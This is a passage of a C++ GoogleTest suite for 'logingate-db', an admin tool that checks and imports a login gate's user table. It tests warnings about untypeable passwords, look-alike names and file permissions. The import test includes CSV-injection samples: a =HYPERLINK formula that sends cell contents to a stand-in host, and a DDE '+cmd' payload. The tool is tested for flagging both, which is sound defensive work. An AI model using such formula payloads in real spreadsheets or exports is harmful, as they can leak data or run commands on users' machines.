// logingate-db, run as a program against real databases, and the engine's admin side beneath it.

#include "admintool.h"
#include "csv.h"
#include "faults.h"
#include "fixtures.h"
#include "silentport.h"

#include "engine/database.h"
#include "engine/error.h"
#include "engine/settings.h"
#include "engine/ttable.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QRegularExpression>
#include <QStringEncoder>
#include <QTemporaryDir>
#include <QThread>
#include <gtest/gtest.h>

#include <sqlite3.h>

#include <algorithm>
#include <atomic>
#include <csignal>
#include <cstring>
#include <map>
#include <random>
#include <thread>

#include <arpa/inet.h>
#include <fcntl.h>
#include <linux/fuse.h>
#include <netinet/in.h>
#include <poll.h>
#include <sched.h>
#include <sys/mount.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <sys/uio.h>
#include <sys/wait.h>
#include <unistd.h>

namespace {

// The user table's records, name -> (student number, level), as the engine reads them; NULL
// reads as "NULL", apart from empty text.
std::map<QString, std::pair<QString, QString>> users()
{
    // Reads through the engine in this process, not through the tool, so that what the tool says
    // it wrote is compared with what is there. The alias is resolved anew at each call, hence a
    // test that changes the settings file changes what this reads. The map sorts by name, which
    // makes comparisons independent of the order in which either database returns rows.
    std::map<QString, std::pair<QString, QString>> all;
    engine::Database db(engine::resolveAlias(QStringLiteral("book")), engine::Access::ReadOnly);
    const auto text = [](const engine::Value &v) { return v.isNull() ? QStringLiteral("NULL") : v.toText(); };
    // The row's cells come in the order of the columns asked for here, not in that of the table:
    // row[0] is the name, row[1] the student number, row[2] the level. Tests that create the table
    // with other column types, or a text level, read it the same way, as text.
    db.scan(QStringLiteral("user_info"), {QStringLiteral("姓名"), QStringLiteral("学生证号"), QStringLiteral("等级")},
            [&](const std::vector<engine::Value> &row) {
                all[text(row[0])] = {text(row[1]), text(row[2])};
            });
    return all;
}

QString writeFile(const DbFixture &f, const QString &name, const QByteArray &bytes)
{
    // The name may hold folders ("home/.config/logingate/aliases.ini"), which must exist already.
    // An existing file is emptied first. The QFile is flushed and closed as it goes out of scope,
    // before the caller hands the returned path to the tool. EXPECT rather than ASSERT, since a
    // function that returns a value cannot use ASSERT.
    const QString path = f.dir() + u'/' + name;
    QFile file(path);
    EXPECT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    file.write(bytes);
    return path;
}

// The parameters of AdminTest, handed to DbFixture::make as they stand. Tests that hold for one
// database alone compare GetParam() with one of these strings and skip for the other, so a changed
// spelling here has to be changed in those comparisons too.
const std::vector<std::string> drivers = {"sqlite", "postgresql"};

// Runs each of its tests once per driver, on a database of the test's own. SetUp makes the fixture
// and leaves the table out: a test either calls init(), which has the tool create it, or creates
// it with SQL of its own when it needs columns that init would not make, such as a text level. The
// fixture lives until the test's end.
class AdminTest : public ::testing::TestWithParam<std::string>
{
protected:
    void SetUp() override
    {
        // A null fixture means that the driver's server is not there. A skip in SetUp keeps the
        // test's body from running, so the bodies use `fixture` without testing it. They may also
        // call DbFixture::make again for the same driver, as several do for a fresh database in
        // each round of a loop.
        fixture = DbFixture::make(GetParam());
        if (!fixture)
            GTEST_SKIP() << "no test PostgreSQL server";
    }

    // A fresh alias on an empty database, made ready with init.
    void init()
    {
        // For SQLite the file is removed first, so that init has to make the file as well as the
        // table. On PostgreSQL the cast gives null and there is nothing to remove. The ASSERT
        // below leaves this helper, not the test that called it; a failed init then also shows in
        // that test's own expectations.
        if (auto *sqlite = dynamic_cast<SqliteFixture *>(fixture.get()))
            QFile::remove(sqlite->dbPath());
        const ToolRun r = tool({QStringLiteral("init")});
        ASSERT_EQ(r.status, 0) << r.all().toStdString();
        EXPECT_TRUE(r.out.contains(QStringLiteral("created user_info"))) << r.out.toStdString();
    }

    std::unique_ptr<DbFixture> fixture;
};

TEST_P(AdminTest, InitThenCheckIsHealthy)
{
    // Three runs on one database. The first init creates the table; the second finds it and must
    // succeed without changing anything, so that an administrator can run it twice. Then check
    // sees a sound but empty table: status 0, zero rows, a warning, and a result line that says
    // the gate refuses everybody until an import, rather than "healthy".
    init();
    const ToolRun again = tool({QStringLiteral("init")});
    EXPECT_EQ(again.status, 0);
    EXPECT_TRUE(again.out.contains(QStringLiteral("already exists"))) << again.out.toStdString();

    const ToolRun r = tool({QStringLiteral("check")});
    EXPECT_EQ(r.status, 0) << r.all().toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("settings  ") + fixture->aliasesFile())) << r.out.toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("key       primary key (姓名)"))) << r.out.toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("rows      0"))) << r.out.toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("warning: no users: every login is refused\n"))) << r.out.toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("\nresult: no users yet: the database works, and the login gate refuses "
                                              "every user until some are imported")))
        << r.out.toStdString();
    // Nothing was cut short: recover has nothing to do, and says so.
    const ToolRun recover = tool({QStringLiteral("recover")});
    EXPECT_EQ(recover.status, 0) << recover.all().toStdString();
    // Like every command that may write, it says first which settings file it reads.
    EXPECT_TRUE(recover.out.startsWith(QStringLiteral("settings  %1 (named by LOGINGATE_ALIASES)\nnothing to recover: ")
                                           .arg(fixture->aliasesFile())))
        << recover.out.toStdString();
    // The test server's connection is not encrypted, and check says so.
    EXPECT_EQ(r.out.contains(QStringLiteral("warning: the connection to the server is not encrypted")),
              GetParam() == "postgresql") << r.out.toStdString();
}

TEST_P(AdminTest, CheckWarnsOfSurprisingRecords)
{
    // One record for each warning, beside 'ok', which earns none. 'empty' and 'null' count
    // together, as an empty and a NULL student number both read as empty text: hence 2.
    // '123456789' has 9 characters, one more than the box takes. ' pad' has its blank in the name
    // and 'num' in the number ('1 '), 2 again. The level column is text, so that 'abc' can be
    // stored at all.
    fixture->exec("CREATE TABLE user_info(\"姓名\" text PRIMARY KEY, \"学生证号\" text, \"等级\" text);"
                  "INSERT INTO user_info VALUES ('ok', '1', '1'), ('empty', '', '1'), ('null', NULL, '2'),"
                  " ('long', '123456789', '1'), ('text', 't', 'abc'), ('minus', 'm', '-1'),"
                  " (' pad', 'p', '1'), ('num', '1 ', '1');");
    // The alias is given by name here, where most tests leave it out; both mean "book". Status 0
    // although five warnings are expected: they concern single records, and 'ok' among others can
    // still log in. A table in which no record can is a problem with status 1, which
    // NoRecordThatCanLogInIsAProblem covers.
    const ToolRun r = tool({QStringLiteral("check"), QStringLiteral("book")});
    EXPECT_EQ(r.status, 0) << r.all().toStdString();
    for (const QString &w : {
             QStringLiteral("2 record(s) with an empty student number log in with an empty password: \"empty\", \"null\""),
             QStringLiteral("1 record(s) with a student number longer than 8 characters can never log in: \"long\""),
             QStringLiteral("1 record(s) with a level that does not read as a 32-bit integer are always refused: \"text\""),
             QStringLiteral("1 record(s) with level -1 are always refused: \"minus\""),
             QStringLiteral("2 record(s) with blanks at the start or end of the name or student number must be typed with them: \" pad\", \"num\""),
         }) {
        EXPECT_TRUE(r.out.contains(w)) << w.toStdString() << "\n" << r.out.toStdString();
    }
}

// A name that is no text, or text that is not UTF-8, is looked up as the gate would; those it
// does not find can never log in.
TEST_P(AdminTest, CheckWarnsOfNamesTheLookupCannotFind)
{
    if (GetParam() != "sqlite")
        GTEST_SKIP() << "a PostgreSQL text column holds valid text only";
    // The name column has no declared type, so SQLite keeps each value as it was given: 123 stays
    // an integer, 4.5 a real and x'0102' a blob. The cast makes text of the bytes FF 41, which is
    // no UTF-8: FF is shown as U+FFFD and 41 as "A". SQLite also allows NULL in a primary key that
    // is not an integer one. That is five names of six; 'ok' is the sixth.
    fixture->exec("CREATE TABLE user_info(\"姓名\" PRIMARY KEY, \"学生证号\" text, \"等级\" integer);"
                  "INSERT INTO user_info VALUES (123, 'a', 1), (CAST(x'ff41' AS TEXT), 'b', 1), ('ok', 'c', 1),"
                  " (x'0102', 'd', 1), (NULL, 'e', 1), (4.5, 'f', 1);");
    const ToolRun r = tool({QStringLiteral("check")});
    EXPECT_EQ(r.status, 0) << r.all().toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("lookup    ok, found \"ok\""))) << r.out.toStdString();
    // Each name is shown in a form that tells its kind: a number in quotes with its type, broken
    // text with the replacement character, a blob as a hexadecimal literal, NULL as (null). The
    // records come in the order they were inserted. The full text is compared, remedy included,
    // since the list alone would not tell an administrator what to do.
    const QString expected = QStringLiteral(
        "warning: 5 record(s) whose name the login gate's lookup does not find can never log in (a name must "
        "be stored as UTF-8 text: delete these records with the database's own tools, then import them again): "
        "\"123\" (an integer, not text), \"\uFFFDA\" (not UTF-8), x'0102' (binary), (null), \"4.5\" (a number, not text)\n");
    EXPECT_TRUE(r.out.contains(expected)) << r.out.toStdString();
}

// A database that only its owner's group may reach is healthy for its owner, who is told that
// the desk users cannot log in, and why.
TEST_P(AdminTest, CheckWarnsWhenDeskUsersCannotReadTheDatabase)
{
    if (GetParam() != "sqlite")
        GTEST_SKIP() << "a server's files are the server's";
    init();
    // The absolute path, because the warning names the folder and the file that way and the
    // expected texts below are built from this string. The permissions are taken before anything
    // is changed; the cases derive theirs from them by clearing a single bit, so that nothing else
    // about the mode can be the cause of the warning.
    const QString folder = QFileInfo(fixture->dir()).absoluteFilePath();
    const QFile::Permissions open = QFile::permissions(folder);
    const QString db = folder + QStringLiteral("/book.db");
    struct Case
    {
        const char *label;
        QString path;
        QFile::Permissions permissions;
        QString warning;
    };
    // Two ways to shut out a user who is neither owner nor in the group. Without the execute bit
    // on the folder the file cannot be reached, whatever its own mode; without the read bit on the
    // file it can be reached but not read. The remedy differs accordingly: o+x for the folder, o+r
    // for the file.
    const Case cases[] = {
        {"the folder closed", folder, open & ~QFile::ExeOther,
         QStringLiteral("warning: the folder %1 may not be entered by users other than its owner and group (chmod o+x %1)")
             .arg(folder)},
        {"the file closed", db, QFile::permissions(db) & ~QFile::ReadOther,
         QStringLiteral("warning: %1 may not be read by users other than its owner and group (chmod o+r %1)").arg(db)},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.label);
        // The mode is put back right after the run and before any expectation, so that a failing
        // case does not leave the next one, or the fixture's clean-up, with a closed folder. The
        // status stays 0: the one who runs check can still read the database, and the loss of the
        // desk users is a warning.
        const QFile::Permissions before = QFile::permissions(c.path);
        ASSERT_TRUE(QFile::setPermissions(c.path, c.permissions));
        const ToolRun r = tool({QStringLiteral("check")});
        QFile::setPermissions(c.path, before);
        EXPECT_EQ(r.status, 0) << r.all().toStdString();
        EXPECT_TRUE(r.out.contains(c.warning + QStringLiteral(": desk users who are neither cannot log in")))
            << r.out.toStdString();
    }
    // The counterpart of the loop: with both modes restored, the same database draws no such
    // warning. "may not be" is the part that the folder's text and the file's text share.
    EXPECT_FALSE(tool({QStringLiteral("check")}).out.contains(QStringLiteral("may not be")));
}

// why NAME says what the gate does with that one name: found or not, the names a person would
// take for it, whether the student number can be typed, what the level does; never the number.
TEST_P(AdminTest, WhySaysWhatTheGateDoesWithOneName)
{
    // The escapes are UTF-8 bytes: a full-width A (U+FF21) before "lice", an e followed by a
    // combining accent (U+0301), and 张三 followed by a full-width blank (U+3000). Student numbers
    // follow the pattern "Zs-00001", two letters of the name and a counter, so that one regular
    // expression further down can catch nearly all of them in the output; 'L23456789' breaks it by
    // being 9 characters long.
    fixture->exec("CREATE TABLE user_info(\"姓名\" text PRIMARY KEY, \"学生证号\" text, \"等级\" text);"
                  "INSERT INTO user_info VALUES ('张三', 'Zs-00001', '3'), ('long', 'L23456789', '1'), ('carol', 'Cc-00003', '-1'),"
                  " ('text', 'Tx-00004', 'abc'), ('empty', '', '2'), (' pad', 'Pd-00005', '1'),"
                  " ('\xEF\xBC\xA1lice', 'Al-00006', '2'), ('Jose\xCC\x81', 'Jo-00007', '1'), ('\xE5\xBC\xA0\xE4\xB8\x89\xE3\x80\x80', 'Zs-00008', '1');");
    struct Case
    {
        QString name;
        int status;
        QStringList says;
    };
    // The accented letter as one character. The table holds "Jose" and a combining accent instead,
    // which looks the same on a screen and is another string: the lookup does not find it, and the
    // similar line has to explain why.
    const QString nfc = QStringLiteral("Jos\u00E9");
    // The status says whether this one name can log in: 0 if so, 1 if not, also where the name was
    // found but its number or level stands in the way. "empty" therefore counts as a success, with
    // an empty password. The names that are not found (pad, alice, the accented one) each differ
    // from a stored name in one way, and that way is what the similar line names.
    const std::vector<Case> cases = {
        {QStringLiteral("张三"), 0,
         {QStringLiteral("lookup    \"张三\" found\n"),
          QStringLiteral("number    8 characters, not shown: it can be typed in the password box, which takes at most 8\n"),
          QStringLiteral("level     3: accepted; after the right password the window says 您是合法用户！\n"),
          QStringLiteral("result    \"张三\" can log in, with the student number as the password\n")}},
        {QStringLiteral("empty"), 0, {QStringLiteral("number    empty: the password box is left empty to log in\n")}},
        {QStringLiteral("long"), 1,
         {QStringLiteral("number    9 characters, not shown: it cannot be typed, as the password box takes at most 8\n"),
          QStringLiteral("result    \"long\" cannot log in: its student number cannot be typed\n")}},
        {QStringLiteral("carol"), 1,
         {QStringLiteral("level     -1: refused without a message; after the right password the window shows nothing and "
                         "counts a failed attempt\n"),
          QStringLiteral("result    \"carol\" cannot log in: its level is -1\n")}},
        {QStringLiteral("text"), 1,
         {QStringLiteral("level     does not read as a 32-bit integer (field 等级: the text \"abc\" is not an integer in the 32-bit "
                         "range): after the right password the window says 连接数据库出错！\n")}},
        {QStringLiteral("pad"), 1,
         {QStringLiteral("lookup    \"pad\" not found: the window says \"用户名pad错误!\"\n"),
          QStringLiteral("similar   \" pad\" (blanks at the start or end)\n"),
          QStringLiteral("result    \"pad\" cannot log in: no record has that name exactly, and the gate compares names "
                         "character for character (type the name as the table holds it, or correct it there)\n")}},
        {QStringLiteral("alice"), 1,
         {QStringLiteral("similar   \"\uFF21lice\" (letter case, full-width against half-width characters)\n")}},
        {nfc, 1, {QStringLiteral("similar   \"Jose\u0301\" (the same letters, one written with a combining accent)\n")}},
        // A full-width blank at the end, and a name found besides: only the names not found look for others.
        {QStringLiteral("张三 "), 1, {QStringLiteral("similar   \"张三\u3000\" (blanks at the start or end)\n")}},
        {QStringLiteral("nobody"), 1,
         {QStringLiteral("; no name of the table differs from it only in blanks at the start or end, letter case, width or "
                         "composition\n")}},
    };
    // A user's own settings file beside the one LOGINGATE_ALIASES names: named, not read.
    const QString home = fixture->dir() + QStringLiteral("/home");
    // HOME points the tool at this folder, and LOGINGATE_ALIASES names the fixture's file, which
    // comes first. The file written here leads to mine.db, a database that nobody made, so a tool
    // that read it would fail its lookups instead of finding 张三.
    QDir().mkpath(home + QStringLiteral("/.config/logingate"));
    writeFile(*fixture, QStringLiteral("home/.config/logingate/aliases.ini"), "[book]\ndriver = sqlite\npath = mine.db\n");
    for (const Case &c : cases) {
        SCOPED_TRACE(c.name.toStdString());
        const ToolRun r = tool({QStringLiteral("why"), c.name}, {QStringLiteral("HOME=") + home});
        EXPECT_EQ(r.status, c.status) << r.all().toStdString();
        // startsWith fixes the order as well as the text: the settings file that is used, the one
        // that is not, then the alias. Whoever reads the answer must first know which database it
        // is about. The lines of each case are then looked for anywhere in the output, as other
        // lines stand between them.
        EXPECT_TRUE(r.out.startsWith(QStringLiteral("settings  %1 (named by LOGINGATE_ALIASES)\n"
                                                    "not read  %2/.config/logingate/aliases.ini (the file above comes first for this user)\n"
                                                    "alias     book, driver %3\n")
                                         .arg(fixture->aliasesFile(), home, QString::fromStdString(GetParam()))))
            << r.out.toStdString();
        for (const QString &line : c.says)
            EXPECT_TRUE(r.out.contains(line)) << line.toStdString() << "\n" << r.out.toStdString();
        // Matches a capital, a small letter and "-0000", thus the numbers from Zs-00001 to
        // Zs-00008, and the long one by itself. Both output streams are searched, so that a number
        // in an error message would be found as well.
        EXPECT_FALSE(r.all().contains(QRegularExpression(QStringLiteral("[A-Z][a-z]-0000|L23456789"))))
            << "a student number shown: " << r.all().toStdString();
    }
    // The gate's lookup fails: why says what the window says, and what to change.
    fixture->exec("DROP TABLE user_info");
    // A missing table is unlike a missing name: it affects every login, so the result speaks of
    // the lookup and of "every user" and gives the window's message for a database error. The hint
    // passes the reader on to check, which says what to change.
    const ToolRun failed = tool({QStringLiteral("why"), QStringLiteral("张三"), QStringLiteral("book")});
    EXPECT_EQ(failed.status, 1);
    EXPECT_TRUE(failed.out.contains(QStringLiteral("problem: table user_info does not exist in database book\n"
                                                   "hint: \"logingate-db check book\" says what to change\n"
                                                   "result    the lookup fails: the window says 连接数据库出错！ to every user\n")))
        << failed.all().toStdString();
}

// What the gate cannot match, as import, check and why say it of one roster: each untypeable
// student number, formula cell and look-alike pair, named by line, by name, and for one name;
// never with a student number.
TEST_P(AdminTest, WhatTheGateCannotMatchIsSaidBeforeItHurts)
{
    // All cases go into one file and one import, then one check, then a why for most of them. They
    // must therefore not disturb one another: apart from the pairs that are meant to look alike,
    // the names differ by more than case, blanks or composition, or a case would draw a second
    // warning that its text does not expect.
    init();
    fixture->exec("INSERT INTO user_info VALUES ('Alice', 'Al-00001', 1);");   // a name already there
    struct Case
    {
        const char *label;
        std::vector<std::pair<QString, QString>> rows;   // name and student number; level 1
        QString import;   // its entry in import's warning: %1 and %2 the rows' lines
        QString check;    // its entry in check's warning: %1 and %2 the names, either order
        // Left null for the cases that need no run of why; the loop below tests isNull() and goes
        // on to the next case. A status of 0 beside a "similar" line means that the name itself is
        // found and can log in, while another record is easily taken for it.
        QString whyName = {};
        int whyStatus = 0;
        QStringList why = {};
    };
    const QString untypeable = QStringLiteral(": it cannot be typed in the password box, which takes printable ASCII only "
                                              "(the input method is off there): ");
    const QString another = QStringLiteral(": another record, which a person would take for this one\n");
    const QString invisible = QStringLiteral("invisible characters (zero-width spaces and the like)");
    const QString nfd = QStringLiteral("the same letters, one written with a combining accent");
    const QString byteOrderMark = QStringLiteral("a byte-order mark (U+FEFF, a zero-width no-break space) at the start");
    const QString scientific = QStringLiteral("scientific notation: the spreadsheet changed the number");
    // The untypeable numbers are all within the 8 characters that the box takes, so their length
    // is not what is reported: "2.02E+07" has 8, "2025\n005" has 4 + 1 + 3 = 8. In the look-alike
    // cases import names the later line first, with the earlier one in brackets: the second of two
    // rows is the one that a reader would meet as the duplicate.
    const std::vector<Case> cases = {
        {"full-width digits", {{QStringLiteral("full"), QStringLiteral("２０２５０００５")}},
         QStringLiteral("line %1 (full-width digits)"), QStringLiteral("%1 (full-width digits)"), QStringLiteral("full"), 1,
         {QStringLiteral("number    8 characters, not shown") + untypeable + QStringLiteral("full-width digits\n"),
          QStringLiteral("result    \"full\" cannot log in: its student number cannot be typed\n")}},
        {"a line break", {{QStringLiteral("break"), QStringLiteral("2025\n005")}},
         QStringLiteral("line %1 (a line break)"), QStringLiteral("%1 (a line break)"), QStringLiteral("break"), 1,
         {QStringLiteral("number    8 characters, not shown") + untypeable + QStringLiteral("a line break\n")}},
        {"Excel's notation", {{QStringLiteral("sci"), QStringLiteral("2.02E+07")}},
         QStringLiteral("line %1 (") + scientific + u')', QStringLiteral("%1 (") + scientific + u')', QStringLiteral("sci"), 1,
         {QStringLiteral("number    8 characters, not shown") + untypeable + scientific + u'\n'}},
        {"Calc's notation", {{QStringLiteral("sci2"), QStringLiteral("2.025E7")}},
         QStringLiteral("line %1 (") + scientific + u')', QStringLiteral("%1 (") + scientific + u')'},
        {"HYPERLINK", {{QStringLiteral("=HYPERLINK(\"http://x.test/?\"&B3&B4,\"点我\")"), QStringLiteral("Hy-00001")}},
         QStringLiteral("line %1 (the name)"), QStringLiteral("%1 (the name)")},
        {"DDE", {{QStringLiteral("+cmd|' /C calc'!A0"), QStringLiteral("Dd-00001")}},
         QStringLiteral("line %1 (the name)"), QStringLiteral("%1 (the name)")},
        {"a formula number", {{QStringLiteral("sum"), QStringLiteral("=1+2")}},
         QStringLiteral("line %1 (the student number)"), QStringLiteral("%1 (the student number)")},
        {"a zero-width space", {{QStringLiteral("张三\u200B"), QStringLiteral("Zs-00001")}, {QStringLiteral("张三"), QStringLiteral("Zs-00002")}},
         QStringLiteral("line %2 \"张三\" (like line %1 \"张三\\u200b\": ") + invisible + u')',
         QStringLiteral("%2 (like %1: ") + invisible + u')', QStringLiteral("张三"), 0,
         {QStringLiteral("similar   \"张三\\u200b\" (") + invisible + u')' + another}},
        {"a leading byte-order mark", {{QStringLiteral("\uFEFF赵"), QStringLiteral("Bm-00001")}, {QStringLiteral("赵"), QStringLiteral("Bm-00002")}},
         QStringLiteral("line %2 \"赵\" (like line %1 \"\\ufeff赵\": ") + byteOrderMark + u')',
         QStringLiteral("%2 (like %1: ") + byteOrderMark + u')', QStringLiteral("赵"), 0,
         {QStringLiteral("similar   \"\\ufeff赵\" (") + byteOrderMark + u')' + another}},
        {"a full-width blank", {{QStringLiteral("王 小明"), QStringLiteral("Wx-00001")}, {QStringLiteral("王\u3000小明"), QStringLiteral("Wx-00002")}},
         QStringLiteral("line %2 \"王\u3000小明\" (like line %1 \"王 小明\": blanks of another kind (a full-width or no-break "
                        "blank against an ASCII one))"),
         QStringLiteral("%2 (like %1: blanks of another kind (a full-width or no-break blank against an ASCII one))"),
         QStringLiteral("王小明"), 1,
         {QStringLiteral("similar   \"王 小明\" (blanks)\n"), QStringLiteral("similar   \"王\u3000小明\" (blanks)\n")}},
        {"NFD beside NFC", {{QStringLiteral("Jos\u00E9"), QStringLiteral("Jo-00001")}, {QStringLiteral("Jose\u0301"), QStringLiteral("Jo-00002")}},
         QStringLiteral("line %2 \"Jose\u0301\" (like line %1 \"Jos\u00E9\": ") + nfd + u')', QStringLiteral("%2 (like %1: ") + nfd + u')',
         QStringLiteral("Jos\u00E9"), 0, {QStringLiteral("similar   \"Jose\u0301\" (") + nfd + u')' + another}},
        {"a name of the table", {{QStringLiteral("alice"), QStringLiteral("Al-00002")}},
         QStringLiteral("line %1 \"alice\" (like \"Alice\" of the table: letter case)"),
         QStringLiteral("%2 (like %1: letter case)"), QStringLiteral("alice"), 0,
         {QStringLiteral("similar   \"Alice\" (letter case)") + another}},
    };
    // The fields hold quotes, commas and line breaks, so each is wrapped in quotes and each quote
    // within is doubled, as CSV asks: =HYPERLINK("x") is written "=HYPERLINK(""x"")". Without it
    // the formula would fall apart into several fields.
    const auto quoted = [](const QString &field) { return u'"' + QString(field).replace(u'"', QStringLiteral("\"\"")) + u'"'; };
    QString csv = QStringLiteral("姓名,学生证号,等级\n");
    std::vector<std::vector<int>> lines;
    int line = 2;
    for (const Case &c : cases) {
        lines.emplace_back();
        for (const auto &[name, number] : c.rows) {
            lines.back().push_back(line);
            line += 1 + int(number.count(u'\n'));
            csv += quoted(name) + u',' + quoted(number) + QStringLiteral(",1\n");
        }
    }
    // Status 0: these rows are imported, with warnings. Neither a number that cannot be typed nor
    // a look-alike name is an error of the file's form, so the tool reports and does not refuse.
    // check must then find the same things in the table that import found in the file.
    const ToolRun imported = tool({QStringLiteral("import"), writeFile(*fixture, QStringLiteral("term.csv"), csv.toUtf8())});
    EXPECT_EQ(imported.status, 0) << imported.all().toStdString();
    const ToolRun checked = tool({QStringLiteral("check")});
    EXPECT_EQ(checked.status, 0) << checked.all().toStdString();
    for (size_t i = 0; i < cases.size(); ++i) {
        const Case &c = cases[i];
        SCOPED_TRACE(c.label);
        QString import = c.import;
        for (const int l : lines[i])
            import = import.arg(l);
        EXPECT_TRUE(imported.out.contains(import)) << import.toStdString() << "\n" << imported.out.toStdString();
        // The table's order is the server's: a pair may be named either way round.
        const auto shown = [](const QString &name) {
            QString s;
            for (const QChar ch : name)
                s += ch.category() == QChar::Other_Format ? QStringLiteral("\\u%1").arg(ch.unicode(), 4, 16, QLatin1Char('0')) : QString(ch);
            return u'"' + s.left(30) + (s.size() > 30 ? QStringLiteral("…") : QString()) + u'"';
        };
        QStringList names;
        for (const auto &row : c.rows)
            names << shown(row.first);
        // The case "a name of the table" has one row, as its partner 'Alice' was inserted with SQL
        // before the import. Adding her name here lets that case use the same two markers as the
        // pairs do.
        if (names.size() == 1)
            names << shown(QStringLiteral("Alice"));
        // Texts with one marker must be given one argument, those with two get both at once.
        // `swapped` exchanges the names: for a pair, check may read either record first, so either
        // order counts as right. For a single name both strings are the same and the second
        // comparison adds nothing.
        const bool pair = c.check.contains(QStringLiteral("%2"));
        const QString check = pair ? c.check.arg(names[0], names[1]) : c.check.arg(names[0]);
        const QString swapped = pair ? c.check.arg(names[1], names[0]) : check;
        EXPECT_TRUE(checked.out.contains(check) || checked.out.contains(swapped))
            << check.toStdString() << "\n" << checked.out.toStdString();
        if (c.whyName.isNull())
            continue;
        const ToolRun why = tool({QStringLiteral("why"), c.whyName});
        EXPECT_EQ(why.status, c.whyStatus) << why.all().toStdString();
        for (const QString &says : c.why)
            EXPECT_TRUE(why.out.contains(says)) << says.toStdString() << "\n" << why.out.toStdString();
        // The output about one name is searched for the numbers of all rows, not just its own: a
        // similar line speaks of another record, whose student number must stay out of it just as
        // well.
        for (const Case &other : cases) {
            for (const auto &row : other.rows)
                EXPECT_FALSE(why.all().contains(row.second)) << "a student number shown: " << why.all().toStdString();
        }
    }
    for (const Case &c : cases) {
        for (const auto &row : c.rows) {
            EXPECT_FALSE(imported.all().contains(row.second)) << "a student number shown: " << imported.all().toStdString();
            EXPECT_FALSE(checked.all().contains(row.second)) << "a student number shown: " << checked.all().toStdString();
        }
    }

    // A level a person would not see as wrong: import refuses it, check and why say what is in it.
    const ToolRun levels = tool({QStringLiteral("import"), writeFile(*fixture, QStringLiteral("levels.csv"),
                                                                     "姓名,学生证号,等级\nl1,1,３\nl2,1,3.0\nl3,1, 2\n")});
    // A level that is not plain ASCII digits does refuse the import, unlike the numbers and names
    // above. Such values reach a table by other ways, which is why the next step puts them there
    // with SQL, into a level column of type text, and has check and why explain them.
    EXPECT_EQ(levels.status, 1) << levels.all().toStdString();
    fixture->exec("DROP TABLE user_info;"
                  "CREATE TABLE user_info(\"姓名\" text PRIMARY KEY, \"学生证号\" text, \"等级\" text);"
                  "INSERT INTO user_info VALUES ('l1', 'L1', '３'), ('l2', 'L2', '3.0'), ('l3', 'L3', ' 2');");
    const ToolRun levelCheck = tool({QStringLiteral("check")});
    const ToolRun levelWhy = tool({QStringLiteral("why"), QStringLiteral("l2")});
    // Pairs a run with a sentence it must hold, so that the three commands can be compared side by
    // side: the same explanation ("it has a decimal point (write 3)") comes with a line number
    // from import, with a name from check, and at the end of the level line from why. all() joins
    // both streams, as the commands do not write to the same one.
    for (const auto &[run, says] : std::vector<std::pair<const ToolRun *, QString>>{
             {&levels, QStringLiteral(":2: level \"３\" is not a 32-bit integer: it has full-width digits (write 3)\n")},
             {&levels, QStringLiteral(":3: level \"3.0\" is not a 32-bit integer: it has a decimal point (write 3)\n")},
             {&levels, QStringLiteral(":4: level \" 2\" is not a 32-bit integer: it has blanks at the start or end (write 2)\n")},
             {&levelCheck, QStringLiteral("3 record(s) with a level that does not read as a 32-bit integer are always refused: "
                                          "\"l1\" (it has full-width digits (write 3)), \"l2\" (it has a decimal point (write 3)), "
                                          "\"l3\" (it has blanks at the start or end (write 2))\n")},
             {&levelWhy, QStringLiteral("the window says 连接数据库出错！; it has a decimal point (write 3)\n")},
         })
        EXPECT_TRUE(run->all().contains(says)) << says.toStdString() << "\n" << run->all().toStdString();
}

// A table with records of which none can ever log in turns every user away: a problem, not healthy.
TEST_P(AdminTest, NoRecordThatCanLogInIsAProblem)
{
    // Three tables in which each record fails, for one reason or for different ones, and one in
    // which 'b' gets through. That single usable record is what turns the result from a problem
    // into a mere warning about 'a'. The level column is text again, for the sake of 'x'.
    const struct
    {
        const char *label;
        std::string rows;
        int status;
    } cases[] = {
        {"every student number too long", "('a', '123456789', '1'), ('b', '1234567890', '2')", 1},
        {"every level -1", "('a', 'A1', '-1'), ('b', 'B2', '-1')", 1},
        {"too long, -1 and no integer", "('a', '123456789', '1'), ('b', 'B2', '-1'), ('c', 'C3', 'x')", 1},
        {"one that can", "('a', '123456789', '1'), ('b', 'B2', '2')", 0},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.label);
        // A database of its own for each set of rows, made while the one of SetUp still exists. It
        // needs no test for null: SetUp has already skipped the test if the driver's server is
        // missing.
        const auto f = DbFixture::make(GetParam());
        f->exec("CREATE TABLE user_info(\"姓名\" text PRIMARY KEY, \"学生证号\" text, \"等级\" text);"
                "INSERT INTO user_info VALUES " + c.rows + ";");
        const ToolRun r = tool({QStringLiteral("check")});
        EXPECT_EQ(r.status, c.status) << r.all().toStdString();
        // The count of opening brackets is the count of records, here 2, 2, 3 and 2, which holds
        // as long as no value contains one. The three texts are joined with && and compared with
        // the expected status: all must be there for a problem, and not all of them for the
        // healthy table.
        EXPECT_EQ(r.out.contains(QStringLiteral("problem: none of the %1 record(s) of user_info can log in: ").arg(std::count(c.rows.begin(), c.rows.end(), '(')))
                      && r.out.contains(QStringLiteral("\nhint: correct the records in the roster and import it again"))
                      && r.out.endsWith(QStringLiteral("\nresult: a problem: the login gate accepts no user\n")),
                  c.status == 1)
            << r.out.toStdString();
        // The warnings name the records.
        EXPECT_TRUE(r.out.contains(QRegularExpression(QStringLiteral("\nwarning: [^\n]*: \"a\"")))) << r.out.toStdString();
    }
}

// A missing table's hint names who may create it where init would: this role, or whom to ask.
TEST_P(AdminTest, MissingTableHintNamesWhoMayCreateIt)
{
    // Runs check and cuts out the hint: section(…, 1) is the text after the first "\nhint: ", and
    // section(u'\n', 0, 0) its first line. The steps below change who may do what and call it
    // again, so that the same missing table is explained three times in different circumstances.
    const auto hintOf = [] {
        const ToolRun r = tool({QStringLiteral("check")});
        EXPECT_EQ(r.status, 1) << r.all().toStdString();
        EXPECT_TRUE(r.out.contains(QStringLiteral("problem: table user_info does not exist\n"))) << r.out.toStdString();
